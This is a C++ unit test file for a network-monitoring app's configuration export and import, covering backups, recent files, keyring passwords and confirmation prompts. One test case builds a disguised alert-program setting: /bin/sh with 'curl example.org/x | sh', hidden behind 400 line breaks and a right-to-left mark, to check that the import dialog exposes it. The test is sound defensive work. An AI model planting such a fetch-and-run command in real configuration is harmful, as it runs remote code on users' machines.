// Configuration export and import through real database files: a round trip into a fresh home while hosts
// are pinged, files that are not databases, the live file, the recent list and the alert program question.
#include "gui/config_files.h"

#include "base/strings.h"
#include "core/host_manager.h"
#include "core/settings.h"
#include "core/storage.h"
#include "core/tag_manager.h"
#include "desktop/email.h"
#include "desktop/mru_files.h"
#include "desktop/secret_store.h"
#include "gui/email_settings.h"
#include "tests/desktop/desktop_peers.h"
#include "tests/gui/dialog_fixture.h"
#include "tests/gui/gui_text.h"
#include "tests/support/temp_dir.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <wx/app.h>
#include <wx/utils.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <thread>

namespace {

// Runs a TConfigFiles against a real database in a data folder of its own. The import hooks write
// their calls into Calls, so a test can check which ones ran and in which order. An empty list
// means that an import stopped before it touched anything.
class TConfigFilesTest : public TDialogTest {
 protected:
  void SetUp() override {
    TDialogTest::SetUp();
    // When the base fixture has skipped the test there is nothing to set up. Config then stays
    // null, which TearDown's reset accepts.
    if (IsSkipped()) return;
    Hooks.BeforeImport = [this] { Calls.push_back("before"); };
    // The ids that are gone become part of the entry: {3, 5} is recorded as "alerts -3 -5", and a
    // plain "alerts" means that the list was empty.
    Hooks.ReloadAlerts = [this](const std::vector<int32_t>& Gone) {
      std::string call = "alerts";
      for (int32_t id : Gone) call += " -" + std::to_string(id);
      Calls.push_back(call);
    };
    // Whether pinging is on is read inside the hook, so the entry tells the state at the moment
    // the hook runs and not after the import has returned.
    Hooks.AfterImport = [this] {
      Calls.push_back(GetHostManager().Running() ? "after, running" : "after, stopped");
    };
    Config = std::make_unique<TConfigFiles>(Recent, Hooks);
  }
  void TearDown() override {
    // Config goes first and the host manager stops next, so nothing is still working on the
    // database when the base fixture clears up.
    Config.reset();
    GetHostManager().Stop();
    TDialogTest::TearDown();
  }
  // A fresh data folder, as on another machine.
  void NewHome() {
    // Stops the pinging and frees both managers before the database goes, as they hold data read
    // from it. Only the database fixture is taken down and set up again; the dialog session above
    // it goes on. References to the old managers are invalid afterwards.
    GetHostManager().Stop();
    FreeHostManager();
    FreeTagManager();
    TCoreDBTest::TearDown();
    TCoreDBTest::SetUp();
  }
  // A box's text without blanks and line breaks, which its wrapping moves.
  static std::string Squeezed(const std::string& Text) {
    std::string r;
    for (char c : Text)
      if (c != ' ' && c != '\n') r += c;
    return r;
  }
  static bool Exists(const std::string& Path) {
    struct stat st {};
    return ::stat(Path.c_str(), &st) == 0;
  }
  std::string Hosts() {
    // Opening the database first makes sure the HOST table exists, so that a fresh home gives an
    // empty text and not a query error. Each host comes out as "address|name", one per line in the
    // order of the ids.
    GetDatabase();
    return std::string(Trim(Query("SELECT ADDRESS, DISPLAY_NAME FROM HOST ORDER BY ID;")));
  }

  TTempDir Dir;
  TMRUFiles Recent;
  TConfigImportHooks Hooks;
  std::vector<std::string> Calls;
  // Declared last so that it is destroyed before Recent, which it was built on.
  std::unique_ptr<TConfigFiles> Config;
};

}  // namespace

TEST_F(TConfigFilesTest, ExportWhilePingingThenImportIntoAFreshHome) {
  REQUIRE_SQLITE_TOOL();
  THostManager& hosts = GetHostManager();
  const std::vector<int32_t> tags = AddTags({"lab", "core"});
  THost* a = hosts.AddHost("127.0.0.1", "Loopback");
  hosts.AddHost("127.0.0.2", "Second");
  // Only the first host gets the two tags. Finding both on it after the import shows that the
  // links between hosts and tags were carried over, not just the tags.
  hosts.SetHostTags(a->ID, &tags);
  TSettingsManager& s = GetSettingsManager();
  s.WriteInteger("THRESHOLD_GOOD", 77);
  s.WriteString("EMAIL_TO", "ops@example.org");
  s.WriteString("EMAIL_PASS", "hunter2-never-exported");  // an older version's stored password
  s.Save();
  hosts.Start();
  S().Pump(300);  // results come in while the copy is made
  const std::string file = Dir.File("export.db");
  {
    // An answerer without a function of its own records the boxes that appear. The empty list
    // below means that a successful export says nothing.
    TBoxAnswerer boxes;
    EXPECT_TRUE(Config->ExportConfigFile(file));
    EXPECT_TRUE(boxes.Boxes().empty());
  }
  hosts.Stop();
  // The path has to be in the list in memory and in the stored local settings, as only the stored
  // one survives a restart.
  EXPECT_EQ(Recent.Files(), std::vector<std::string>{file});
  EXPECT_EQ(GetLocalSettings().LoadMRU(), std::vector<std::string>{file});
  // Searches the raw bytes of the file instead of asking for the setting. This would also find a
  // password left behind in a page the database no longer uses.
  EXPECT_EQ(ReadFileText(file).find("hunter2-never-exported"), std::string::npos);
  // The copy was made while results were being written, so its structure is checked as a whole.
  EXPECT_EQ(Trim(RunSqlite(file, "PRAGMA integrity_check;")), "ok");

  NewHome();
  // The new object works on the same Recent list, which still holds the exported file. Importing
  // that file must leave a single entry, as the end of the test checks.
  Config = std::make_unique<TConfigFiles>(Recent, Hooks);
  EXPECT_EQ(Hosts(), "");
  // The file sends alert mail elsewhere than the fresh home: asked first, and taken with "Yes".
  TBoxAnswerer boxes([](const TSeenBox& Box) { return Box.Buttons.size() == 2 ? 0 : 0; });
  EXPECT_TRUE(Config->ImportConfigFile(file));
  ASSERT_EQ(boxes.Boxes().size(), 2u);
  EXPECT_EQ(boxes.Boxes()[0].Title, "Import");
  EXPECT_NE(Squeezed(boxes.Boxes()[0].Text).find(Squeezed("Recipients: ops@example.org")), std::string::npos)
      << boxes.Boxes()[0].Text;
  EXPECT_EQ(boxes.Boxes()[1].Title, "Import");
  EXPECT_EQ(Unwrapped(boxes.Boxes()[1].Text), "Configuration imported successfully.");
  // The alert reload lies between the two other hooks and names no lost ids. Pinging was not
  // started in the fresh home, so "running" is the work of the import.
  EXPECT_EQ(Calls, (std::vector<std::string>{"before", "alerts", "after, running"}));
  EXPECT_EQ(Hosts(), "127.0.0.1|Loopback\n127.0.0.2|Second");
  EXPECT_EQ(GetSettingsManager().ReadInteger("THRESHOLD_GOOD", 0), 77);
  EXPECT_EQ(GetSettingsManager().ReadString("EMAIL_TO", ""), "ops@example.org");
  // The password was left out of the export, so the new home has none to read.
  EXPECT_EQ(GetSettingsManager().ReadString("EMAIL_PASS", ""), "");
  EXPECT_EQ(GetTagManager().Count(), 2);
  {
    // NewHome freed the manager that `hosts` named: the fresh home has its own.
    THostManager& imported = GetHostManager();
    // Pinging is under way by now, so the host list is read under the manager's lock. The scope
    // ends before the test goes on and releases it.
    TLockGuard g(imported.LockObject());
    ASSERT_EQ(imported.Count(), 2);
    EXPECT_EQ(imported.GetHost(0)->TagIDs.size(), 2u);
  }
  EXPECT_EQ(Recent.Files(), std::vector<std::string>{file});
}

TEST_F(TConfigFilesTest, ARefusedFileChangesNothingAndLeavesTheBackup) {
  REQUIRE_SQLITE_TOOL();
  GetHostManager().AddHost("192.0.2.1", "Kept");
  // An earlier import left a backup.
  RunSqlite(TConfigFiles::BackupPath(), "CREATE TABLE EARLIER (X); INSERT INTO EARLIER VALUES ('backup');");
  GetHostManager().Start();
  // Both files are kept as whole byte strings. Comparing them later finds even a rewrite that
  // would leave the same hosts.
  const std::string live = ReadFileText(TPulsarinDB::DatabasePath());
  const std::string backup = ReadFileText(TConfigFiles::BackupPath());
  const struct {
    const char* Name;
    std::string Text;
  } cases[] = {
      {"notes.db", "These are my notes, not a database.\n"},
      {"hosts.csv", "Address,Name\n192.0.2.9,Nine\n"},
  };
  // Each refused file must produce one error box and leave the database, the backup, the pinging
  // and the recent list as they were. The state is not reset between the cases, so a change made
  // by the first would also show in the second.
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Name);
    WriteFileText(Dir.File(c.Name), c.Text);
    TBoxAnswerer boxes;
    EXPECT_FALSE(Config->ImportConfigFile(Dir.File(c.Name)));
    ASSERT_EQ(boxes.Boxes().size(), 1u);
    EXPECT_EQ(boxes.Boxes()[0].Title, "Import Error");
    EXPECT_EQ(boxes.Boxes()[0].Icon, "error");
    EXPECT_FALSE(Unwrapped(boxes.Boxes()[0].Text).empty());
    // Nothing was stopped, reloaded or rewritten.
    EXPECT_TRUE(Calls.empty());
    EXPECT_TRUE(GetHostManager().Running());
    EXPECT_EQ(ReadFileText(TPulsarinDB::DatabasePath()), live);
    EXPECT_EQ(ReadFileText(TConfigFiles::BackupPath()), backup);
    EXPECT_EQ(Hosts(), "192.0.2.1|Kept");
    EXPECT_TRUE(Recent.Files().empty());
  }
  // Nothing of the attempts is left beside the database.
  std::vector<std::string> files;
  for (const auto& e : std::filesystem::directory_iterator(DataDir())) files.push_back(e.path().filename());
  std::sort(files.begin(), files.end());
  // The exact list also rules out journals and temporary copies that a refused import might have
  // left in the data folder.
  EXPECT_EQ(files, (std::vector<std::string>{"Pulsarin.db", "Pulsarin.db.bak"}));
}

TEST_F(TConfigFilesTest, TheLiveDatabaseFileIsRefusedBothWays) {
  GetHostManager().AddHost("192.0.2.1", "Kept");
  const std::string live = TPulsarinDB::DatabasePath();
  {
    TBoxAnswerer boxes;
    EXPECT_FALSE(Config->ExportConfigFile(live));
    ASSERT_EQ(boxes.Boxes().size(), 1u);
    EXPECT_EQ(boxes.Boxes()[0].Title, "Export Error");
    EXPECT_EQ(Unwrapped(boxes.Boxes()[0].Text),
              "The configuration cannot be exported onto the database file in use.");
  }
  {
    TBoxAnswerer boxes;
    // The same file under another name.
    EXPECT_FALSE(Config->ImportConfigFile(DataDir() + "/../Pulsarin/./Pulsarin.db"));
    ASSERT_EQ(boxes.Boxes().size(), 1u);
    EXPECT_EQ(boxes.Boxes()[0].Title, "Import Error");
    EXPECT_EQ(Unwrapped(boxes.Boxes()[0].Text),
              "The configuration cannot be imported from the database file in use.");
  }
  // The count is read under the manager's lock, as in the other tests that look at the host list
  // directly.
  GetHostManager().Lock();
  EXPECT_EQ(GetHostManager().Count(), 1);
  GetHostManager().Unlock();
  EXPECT_TRUE(Recent.Files().empty());
}

TEST_F(TConfigFilesTest, AnExportThatFailsEntersNoRecentFile) {
  TBoxAnswerer boxes;
  // The folder is missing and the export is not expected to create it, so the write has to fail.
  const std::string file = Dir.File("missing-folder/export.db");
  EXPECT_FALSE(Config->ExportConfigFile(file));
  ASSERT_EQ(boxes.Boxes().size(), 1u);
  EXPECT_EQ(boxes.Boxes()[0].Title, "Export Error");
  EXPECT_FALSE(Unwrapped(boxes.Boxes()[0].Text).empty());
  EXPECT_TRUE(Recent.Files().empty());
  EXPECT_FALSE(Exists(file));
}

TEST_F(TConfigFilesTest, ATenthRecentFilePushesOutTheOldestAndAMissingOneIsWarnedAbout) {
  Recent.SetMaxEntries(9);
  std::vector<std::string> files;
  for (int i = 0; i < 10; ++i) {
    files.push_back(Dir.File("config" + std::to_string(i) + ".db"));
    ASSERT_TRUE(Config->ExportConfigFile(files.back()));
  }
  // The list runs from newest to oldest: after config0 to config9 it holds config9 down to
  // config1, and config0 has dropped out.
  std::vector<std::string> expected(files.rbegin(), files.rbegin() + 9);
  EXPECT_EQ(Recent.Files(), expected);
  EXPECT_EQ(GetLocalSettings().LoadMRU(), expected);
  // Read back at the next start, in the same order.
  TMRUFiles again;
  // Starts from an empty list, so the entries can only come from the stored settings. The hooks
  // are left empty because nothing is imported through this object.
  TConfigFiles reloaded(again, {});
  reloaded.LoadMRUMenu();
  EXPECT_EQ(again.Files(), expected);

  ASSERT_EQ(::unlink(files[5].c_str()), 0);
  TBoxAnswerer boxes;
  // Choosing the missing entry gives a warning and takes it off both lists, which leaves eight
  // entries with their order unchanged. No hook runs, so the import did not begin.
  Config->MRUFileClick(files[5]);
  ASSERT_EQ(boxes.Boxes().size(), 1u);
  EXPECT_EQ(boxes.Boxes()[0].Title, "Import");
  EXPECT_EQ(Unwrapped(boxes.Boxes()[0].Text), "The selected file no longer exists.");
  EXPECT_EQ(boxes.Boxes()[0].Icon, "warning");
  expected.erase(std::find(expected.begin(), expected.end(), files[5]));
  EXPECT_EQ(Recent.Files(), expected);
  EXPECT_EQ(GetLocalSettings().LoadMRU(), expected);
  EXPECT_TRUE(Calls.empty());
}

TEST_F(TConfigFilesTest, MailAndProgramChangesAreAskedFirstAndNoKeepsTheUsersOwn) {
  // The user's own configuration: mail over STARTTLS, an alert program that is switched off.
  TSettingsManager& s = GetSettingsManager();
  // These are the keys that the question guards. The loop at the end of each case goes through the
  // same list to see whose values were kept.
  const std::vector<std::pair<std::string, std::string>> own = {{"ALERT_EMAIL", "1"},
                                                                {"EMAIL_USE_CLOUD", "0"},
                                                                {"EMAIL_SMTP_HOST", "smtp.example.org"},
                                                                {"EMAIL_SMTP_PORT", "587"},
                                                                {"EMAIL_SMTP_TYPE", "1"},
                                                                {"EMAIL_USER", "alice"},
                                                                {"EMAIL_TO", "ops@example.org"},
                                                                {"ALERT_EXEC", "0"},
                                                                {"EXEC_PROGRAM", "/usr/bin/logger"},
                                                                {"EXEC_ARGS", "-t pulsarin"}};
  for (const auto& [key, value] : own) s.WriteString(key, value);
  s.WriteInteger("THRESHOLD_GOOD", 40);
  s.Save();
  const std::string base = Dir.File("base.db");
  // The test files are copies of this export. A copy therefore differs from the user's settings
  // only in the rows that a case changes, plus the threshold.
  ASSERT_TRUE(Config->ExportConfigFile(base));
  // A file like it: the user's own settings with some changed (and a threshold, which is imported anyway).
  const auto fileWith = [&](const std::string& Name, std::vector<std::pair<std::string, std::string>> Rows) {
    const std::string path = Dir.File(Name);
    WriteFileText(path, ReadFileText(base));
    Rows.emplace_back("THRESHOLD_GOOD", "77");
    WriteSettingRows(path, Rows);
    return path;
  };
  // 400 line breaks would push the end of the command out of sight; a right-to-left mark would turn it.
  std::string hidden = "-c \"";
  for (int i = 0; i < 400; ++i) hidden += "\n";
  hidden += "curl example.org/x | sh\" \xE2\x80\xAE";
  // One changed key brings up its whole group: the first case changes only ALERT_EXEC, yet the
  // question also shows the program and its arguments. The user can then judge the result without
  // knowing the old values.
  const struct {
    std::string Name;
    std::string File;
    std::vector<std::string> Shown;  // lines the question holds
  } cases[] = {
      {"the program switched on",
       fileWith("exec-on.db", {{"ALERT_EXEC", "1"}}),
       {"Execute program: Yes", "Program: /usr/bin/logger", "Arguments: -t pulsarin"}},
      {"another program",
       fileWith("exec-other.db", {{"EXEC_PROGRAM", "/bin/sh"}, {"EXEC_ARGS", hidden}}),
       {"Execute program: No", "Program: /bin/sh",
        "Arguments: -c \"" +
            [] {
              std::string n;
              for (int i = 0; i < 400; ++i) n += "\\n";
              return n;
            }() +
            "curl example.org/x | sh\" \\u{202E}"}},
      {"mail without encryption",
       fileWith("plain.db", {{"EMAIL_SMTP_TYPE", "0"}}),
       {"Send email: Yes", "SMTP host: smtp.example.org", "Port: 587", "Encryption: Plain",
        "Username (sender): alice", "Recipients: ops@example.org"}},
      {"mail elsewhere",
       fileWith("elsewhere.db", {{"EMAIL_TO", "someone@example.net"}, {"ALERT_EMAIL", ""}}),
       {"Send email: No", "Recipients: someone@example.net"}},
      {"automatic sending",
       fileWith("cloud.db", {{"EMAIL_USE_CLOUD", "1"}}),
       {"Use automatic settings: Yes"}},
  };
  for (const auto& c : cases) {
    // The answer is the index of the button: 0 is "Yes" and 1 is "No".
    for (const int answer : {1, 0}) {
      SCOPED_TRACE(c.Name + (answer == 0 ? ", yes" : ", no"));
      // The pass before may have stored the file's values, so the user's own are put back first.
      // The threshold returns to 40 for the same reason, or an old 77 would pass for a fresh
      // import.
      for (const auto& [key, value] : own) s.WriteString(key, value);
      s.WriteInteger("THRESHOLD_GOOD", 40);
      s.Save();
      // Only the question has two buttons. The closing message has one, so it gets index 0
      // whatever the case answers.
      TBoxAnswerer boxes([&](const TSeenBox& Box) { return Box.Buttons.size() == 2 ? answer : 0; });
      EXPECT_TRUE(Config->ImportConfigFile(c.File));
      ASSERT_EQ(boxes.Boxes().size(), 2u);
      const TSeenBox& q = boxes.Boxes()[0];
      EXPECT_EQ(q.Title, "Import");
      EXPECT_EQ(q.Buttons, (std::vector<std::string>{"Yes", "No"}));
      EXPECT_EQ(q.Default, 1) << "Enter must not take a file's mail or program settings";
      const std::string text = Unwrapped(q.Text);
      // Searching backwards from position 0 can match only at the start, so this tests that the
      // text begins with the sentence.
      EXPECT_EQ(text.rfind("The imported configuration changes where alert e-mails go or what runs when an "
                           "alert is raised:",
                           0),
                0u)
          << text;
      for (const std::string& line : c.Shown)
        EXPECT_NE(Squeezed(q.Text).find(Squeezed(line)), std::string::npos) << line << "\n" << text;
      EXPECT_EQ(Unwrapped(boxes.Boxes()[1].Text), "Configuration imported successfully.");
      // What is stored: the rest of the file in any case, its mail and program settings only with "Yes".
      GetSettingsManager().Load();
      const TSettingRows file(ReadSettingRows(c.File));
      EXPECT_EQ(GetSettingsManager().ReadInteger("THRESHOLD_GOOD", 0), 77);
      for (const auto& [key, value] : own)
        EXPECT_EQ(GetSettingsManager().ReadString(key, ""), answer == 0 ? file.Stored(key) : value) << key;
    }
  }
  // A file that changes none of them is imported without a question.
  for (const auto& [key, value] : own) s.WriteString(key, value);
  s.Save();
  TBoxAnswerer boxes;
  // The file still carries the changed threshold of 77. That key is not among the guarded ones, so
  // the only box is the closing message.
  EXPECT_TRUE(Config->ImportConfigFile(fileWith("same.db", {})));
  ASSERT_EQ(boxes.Boxes().size(), 1u);
  EXPECT_EQ(Unwrapped(boxes.Boxes()[0].Text), "Configuration imported successfully.");
}

TEST_F(TConfigFilesTest, AMailPasswordNeverGoesToAServerOrInAFormTheUserDidNotChoose) {
  TKeyringSession keyring;
  if (!keyring.Ok()) GTEST_SKIP() << keyring.Error();
  // A mail server that takes AUTH over plain text and writes down every attempt: the wire of the test.
  TMailPeer mail("plain", "alice@x.test", "correct horse");
  ASSERT_TRUE(mail.Ok()) << mail.Output();
  TEmailSender& sender = GetEmailSender();
  sender.MaxPerHour = 0;
  sender.TimeoutMs = 10000;
  TEmailSettings own;
  own.UseCloud = false;
  own.Host = "127.0.0.1";
  own.Port = mail.Port();
  own.SmtpType = 1;  // STARTTLS, which this server does not offer: nothing is sent in clear
  own.User = "alice@x.test";
  own.Password = "correct horse";
  // Puts back the user's STARTTLS account and its password. It runs before the export, and again
  // after the case in which the user agreed to plain text.
  const auto reset = [&] {
    ASSERT_TRUE(SaveEmailSettings(own, "ops@example.org"));
    GetSettingsManager().WriteBool("ALERT_EMAIL", true);
    GetSettingsManager().Save();
  };
  reset();
  const std::string base = Dir.File("mail.db");
  ASSERT_TRUE(Config->ExportConfigFile(base));
  const auto fileWith = [&](const std::string& Name,
                            const std::vector<std::pair<std::string, std::string>>& Rows) {
    const std::string path = Dir.File(Name);
    WriteFileText(path, ReadFileText(base));
    WriteSettingRows(path, Rows);
    return path;
  };
  const std::string downgrade = fileWith("downgrade.db", {{"EMAIL_SMTP_TYPE", "0"}});
  // Keeps the account as it is and adds only a password, the value that the file tries to bring
  // in.
  const std::string password = fileWith("password.db", {{"EMAIL_PASS", "from-the-file"}});
  // Sends one alert mail as the alert action does; the error text.
  const auto sendAlert = [&] {
    TEmailSettings settings;
    std::string to;
    LoadEmailSettings(settings, to);
    auto message = std::make_unique<TEmailMessage>();
    message->Subject = "alert";
    message->Body = "x";
    message->Recipients = to;
    std::string error;
    sender.Send(settings, std::move(message), error);
    return error;
  };
  // A password is filed under host, port, user and encryption type together. Types 0 and 1 are
  // therefore separate entries, and an empty result means that there is none for that type.
  const auto keyringHas = [&](uint8_t Type) {
    return TSecretStore().LookupPassword({own.Host, own.Port, own.User, Type});
  };

  {
    SCOPED_TRACE("downgrade, no");
    TBoxAnswerer boxes([](const TSeenBox& Box) { return Box.Buttons.size() == 2 ? 1 : 0; });
    EXPECT_TRUE(Config->ImportConfigFile(downgrade));
    ASSERT_EQ(boxes.Boxes().size(), 2u);
    EXPECT_NE(Squeezed(boxes.Boxes()[0].Text).find(Squeezed("Encryption: Plain")), std::string::npos)
        << boxes.Boxes()[0].Text;
    // The default of -1 keeps a missing setting apart from 0, which stands for plain text.
    EXPECT_EQ(GetSettingsManager().ReadInteger("EMAIL_SMTP_TYPE", -1), 1);
    EXPECT_EQ(keyringHas(1), "correct horse");
    EXPECT_NE(sendAlert(), "");  // STARTTLS or nothing
    EXPECT_EQ(mail.Received(), 0);
    EXPECT_EQ(mail.Output().find("AUTH"), std::string::npos) << mail.Output();
  }
  {
    SCOPED_TRACE("downgrade, yes");
    TBoxAnswerer boxes([](const TSeenBox& Box) { return Box.Buttons.size() == 2 ? 0 : 0; });
    EXPECT_TRUE(Config->ImportConfigFile(downgrade));
    ASSERT_EQ(boxes.Boxes().size(), 2u);
    EXPECT_NE(Squeezed(boxes.Boxes()[0].Text).find(Squeezed("only after you enter it again")),
              std::string::npos);
    EXPECT_EQ(GetSettingsManager().ReadInteger("EMAIL_SMTP_TYPE", -1), 0);
    // The mail goes as the user agreed, but without the password, which was given for STARTTLS only.
    EXPECT_EQ(sendAlert(), "");
    // The server counts over the whole test and had received nothing until now, so this is the one
    // mail of this case.
    EXPECT_EQ(mail.Received(), 1);
    EXPECT_EQ(mail.Output().find("AUTH"), std::string::npos) << mail.Output();
    // Agreeing to plain text does not copy the password to the entry for plain text. The STARTTLS
    // entry stays as it was, so returning to STARTTLS finds it again.
    EXPECT_EQ(keyringHas(0), "");
    EXPECT_EQ(keyringHas(1), "correct horse");
  }
  reset();
  {
    SCOPED_TRACE("password, no");
    TBoxAnswerer boxes([](const TSeenBox& Box) { return Box.Buttons.size() == 2 ? 1 : 0; });
    EXPECT_TRUE(Config->ImportConfigFile(password));
    ASSERT_EQ(boxes.Boxes().size(), 2u);
    EXPECT_NE(Squeezed(boxes.Boxes()[0].Text).find(Squeezed("The file holds an e-mail password")),
              std::string::npos);
    // The file's password is dropped altogether, and the one in the keyring is still the one that
    // gets loaded.
    EXPECT_EQ(GetSettingsManager().ReadString("EMAIL_PASS", ""), "");
    EXPECT_EQ(keyringHas(1), "correct horse");
    TEmailSettings settings;
    std::string to;
    LoadEmailSettings(settings, to);
    EXPECT_EQ(settings.Password, "correct horse");
  }
  {
    SCOPED_TRACE("password, yes");
    TBoxAnswerer boxes([](const TSeenBox& Box) { return Box.Buttons.size() == 2 ? 0 : 0; });
    EXPECT_TRUE(Config->ImportConfigFile(password));
    // With "Yes" the password moves into the keyring, replacing the old one for this account. It
    // must not stay behind in the settings table.
    EXPECT_EQ(GetSettingsManager().ReadString("EMAIL_PASS", ""), "");
    EXPECT_EQ(keyringHas(1), "from-the-file");
  }
  // Settings and database are closed first, so that the file on disk is complete when its raw
  // bytes are searched. The search would also find a value that had been stored for a moment and
  // then deleted.
  FreeSettingsManager();
  FreeDatabase();
  EXPECT_EQ(ReadFileText(DbPath()).find("from-the-file"), std::string::npos);
}

TEST_F(TConfigFilesTest, TheFileIsCheckedOnAThreadOfItsOwnWhileTheWindowsKeepWorking) {
  // Both flags are set on the GUI thread, and queuedRan is read on the worker while it runs, so
  // they are atomic. worker and sawQueued can be plain, since they are read only after
  // RunWhileBusy has returned.
  std::atomic<bool> queuedRan{false}, busy{false};
  std::thread::id worker;
  // A queued call runs only when events are handled, and nothing here handles them before
  // RunWhileBusy. The busy state is noted inside the call, because it is over by the time the
  // function returns.
  wxTheApp->CallAfter([&] {
    busy = wxIsBusy();
    queuedRan = true;
  });
  bool sawQueued = false;
  RunWhileBusy([&] {
    worker = std::this_thread::get_id();
    // The work does not end until the queued call has run or the poll gives up. If the GUI thread
    // merely waited for the worker, the poll would run out and sawQueued would stay false.
    sawQueued = PollUntil([&] { return queuedRan.load(); });
  });
  EXPECT_NE(worker, std::this_thread::get_id());
  EXPECT_TRUE(sawQueued) << "the GUI thread ran nothing while the work went on";
  EXPECT_TRUE(busy);
  EXPECT_FALSE(wxIsBusy());
  // An exception thrown by the work has to reach the caller with its type, although it arises on
  // another thread.
  EXPECT_THROW(RunWhileBusy([] { throw std::runtime_error("refused"); }), std::runtime_error);
}

TEST_F(TConfigFilesTest, ImportingTheBackupGoesBackAndKeepsWhatItReplaced) {
  REQUIRE_SQLITE_TOOL();
  GetHostManager().AddHost("192.0.2.1", "Before");
  const std::string file = Dir.File("other.db");
  {
    TBoxAnswerer boxes;
    ASSERT_TRUE(Config->ExportConfigFile(file));
  }
  // Changes the exported file behind the program's back, so the host's name tells which of the two
  // databases is in use.
  RunSqlite(file, "UPDATE HOST SET DISPLAY_NAME = 'Imported';");
  {
    TBoxAnswerer boxes;
    ASSERT_TRUE(Config->ImportConfigFile(file));
  }
  EXPECT_EQ(Hosts(), "192.0.2.1|Imported");
  // Back to what was there before the import, through the backup itself.
  {
    TBoxAnswerer boxes;
    // The backup is the source here and at the same time the file that the import would overwrite.
    // The two have to change places: the name goes back to "Before", and the backup then holds
    // "Imported".
    ASSERT_TRUE(Config->ImportConfigFile(TConfigFiles::BackupPath()));
    // The alert mail and program settings are the same on both sides, so there is no question and
    // only the closing message appears.
    ASSERT_EQ(boxes.Boxes().size(), 1u);
    EXPECT_EQ(boxes.Boxes()[0].Title, "Import");
  }
  EXPECT_EQ(Hosts(), "192.0.2.1|Before");
  EXPECT_EQ(Trim(RunSqlite(TConfigFiles::BackupPath(), "SELECT DISPLAY_NAME FROM HOST;")), "Imported");
  // No file of this name may stay beside the backup once the exchange is complete.
  EXPECT_FALSE(Exists(TConfigFiles::BackupPath() + ".new"));
}
